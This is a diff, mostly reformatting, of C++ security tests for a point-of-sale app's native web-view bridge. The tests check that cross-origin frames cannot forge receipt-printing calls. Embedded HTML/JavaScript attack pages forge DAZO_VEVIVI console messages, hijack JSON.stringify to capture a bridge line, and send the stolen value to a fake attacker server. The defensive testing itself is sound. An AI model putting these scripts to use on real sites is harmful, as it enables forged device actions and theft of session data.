@@ -66,8 +66,10 @@ dot::Image receipt_picture() {
 
 std::string pos_page(const std::string& receipt_b64, const std::string& other_origin) {
     return R"(<!doctype html><html><head><meta charset="utf-8"><title>Point of Sale</title></head>
-<body><h1>Point of Sale</h1><iframe src=")" + other_origin + R"(/frame"></iframe><script>
-const RECEIPT = ")" + receipt_b64 + R"(";
+<body><h1>Point of Sale</h1><iframe src=")" +
+           other_origin + R"(/frame"></iframe><script>
+const RECEIPT = ")" +
+           receipt_b64 + R"(";
 const got = {};
 function report(kind, cb, r) {
   fetch('/done?kind=' + kind + '&cb=' + encodeURIComponent(cb) + '&n=' + (got[cb] || 0) +
@@ -94,7 +96,8 @@ std::string other_page(const std::string& receipt_b64) {
 let n = 0;
 window.dazo = {native_notify: function () { n++; }};
 window.DazoDeviceUtility = {doCallback: function () { n++; }};
-const payload = {format: 'escpos', payload_base64: ")" + receipt_b64 + R"("};
+const payload = {format: 'escpos', payload_base64: ")" +
+           receipt_b64 + R"("};
 window.addEventListener('load', function () {
   console.log('DAZO_VEVIVI:' + JSON.stringify({method: 'posPrintReceipt', callbackId: 'evil-1', args: payload}));
   const port = window.__VEXL_VEVIVI_PORT || 18069;
@@ -157,8 +160,7 @@ fetch('/done?kind=frame&handler=' + (h ? 1 : 0));
         ASSERT_EQ(printed->height, picture.height);
         std::size_t differ = 0;
         for (int y = 0; y < picture.height; ++y)
-            for (int x = 0; x < picture.width; ++x)
-                differ += (printed->row(y)[x] == 0) != (picture.row(y)[x] == 0);
+            for (int x = 0; x < picture.width; ++x) differ += (printed->row(y)[x] == 0) != (picture.row(y)[x] == 0);
         EXPECT_EQ(differ, 0u);
     }
     // One answer per call, each a success naming the printer.
@@ -180,11 +182,13 @@ fetch('/done?kind=frame&handler=' + (h ? 1 : 0));
     shell.runtime->page().run_task([&shell, url = other.base_url() + "/pos/ui"]() -> asio::awaitable<void> {
         co_await std::static_pointer_cast<ui::WebView>(shell.app->shell_webview())->load_request(url);
     });
-    ASSERT_TRUE(pump_until([&] {
-        for (const auto& r : other.requests_to("/done"))
-            if (r.query.count("kind") && r.query.at("kind") == "evil") return true;
-        return false;
-    }, 30s));
+    ASSERT_TRUE(pump_until(
+        [&] {
+            for (const auto& r : other.requests_to("/done"))
+                if (r.query.count("kind") && r.query.at("kind") == "evil") return true;
+            return false;
+        },
+        30s));
     tests::FakeRequest evil;
     for (const auto& r : other.requests_to("/done"))
         if (r.query.count("kind") && r.query.at("kind") == "evil") evil = r;
@@ -193,7 +197,6 @@ fetch('/done?kind=frame&handler=' + (h ? 1 : 0));
     pump_for(500ms);
     EXPECT_EQ(printer.accepted(), 2u);
     EXPECT_EQ(done("cb").size(), 2u);
-
 }
 
 // The whole attack of a frame of another site inside the point of sale: it
@@ -220,12 +223,15 @@ function go() {
   if (!window.dazoVevivi) { setTimeout(go, 50); return; }
   if (sessionStorage.getItem('printed')) return;
   sessionStorage.setItem('printed', '1');
-  dazoVevivi.send('posPrintReceipt', {format: 'escpos', payload_base64: ')" + b64 + R"('}, 'own-1', 'console');
+  dazoVevivi.send('posPrintReceipt', {format: 'escpos', payload_base64: ')" +
+                                                     b64 + R"('}, 'own-1', 'console');
 }
 setTimeout(go, 100);
 </script></body></html>)"));
-    const std::string line = "'DAZO_VEVIVI:' + JSON.stringify({method: 'posPrintReceipt', callbackId: 'chain-1', "
-                             "args: {format: 'escpos', payload_base64: '" + b64 + "'}})";
+    const std::string line =
+        "'DAZO_VEVIVI:' + JSON.stringify({method: 'posPrintReceipt', callbackId: 'chain-1', "
+        "args: {format: 'escpos', payload_base64: '" +
+        b64 + "'}})";
     other.set_reply("/frame", tests::FakeReply::html(R"(<html><body><script>
 function attempt(n) {
   var line = )" + line + R"(;
@@ -252,7 +258,8 @@ JSON.stringify = function (v) {
 };
 console.log('hello');
 fetch('/chain?step=stole&n=' + encodeURIComponent(stolen)).then(function () {
-  setTimeout(function () { location.href = ')" + dazo.base_url() + R"(/pos/ui'; }, 300);
+  setTimeout(function () { location.href = ')" + dazo.base_url() +
+                                                     R"(/pos/ui'; }, 300);
 });
 </script></body></html>)"));
 
@@ -266,13 +273,15 @@ fetch('/chain?step=stole&n=' + encodeURIComponent(stolen)).then(function () {
     };
     // The other site's server hands what its page stole to its frame.
     bool loot = false;
-    ASSERT_TRUE(pump_until([&] {
-        if (auto s = chain("stole"); !loot && !s.empty() && !s[0].query.at("n").empty()) {
-            other.set_reply("/loot", tests::FakeReply::html(s[0].query.at("n")));
-            loot = true;
-        }
-        return !dazo.requests_to("/done").empty() && !chain("posted").empty();
-    }, 60s))
+    ASSERT_TRUE(pump_until(
+        [&] {
+            if (auto s = chain("stole"); !loot && !s.empty() && !s[0].query.at("n").empty()) {
+                other.set_reply("/loot", tests::FakeReply::html(s[0].query.at("n")));
+                loot = true;
+            }
+            return !dazo.requests_to("/done").empty() && !chain("posted").empty();
+        },
+        60s))
         << "own answers: " << dazo.requests_to("/done").size() << ", frame posted: " << chain("posted").size()
         << ", stole: " << chain("stole").size() << ", printed: " << printer.accepted();
     pump_for(1000ms);  // a forged line would be printing now
@@ -284,7 +293,6 @@ fetch('/chain?step=stole&n=' + encodeURIComponent(stolen)).then(function () {
     EXPECT_EQ(printer.accepted(), 1u);
     ASSERT_EQ(dazo.requests_to("/done").size(), 1u);
     EXPECT_EQ(dazo.requests_to("/done").at(0).query.at("cb"), "own-1");
-
 }
 
 // The cookie the Linux web view makes of the address the shell hands it:
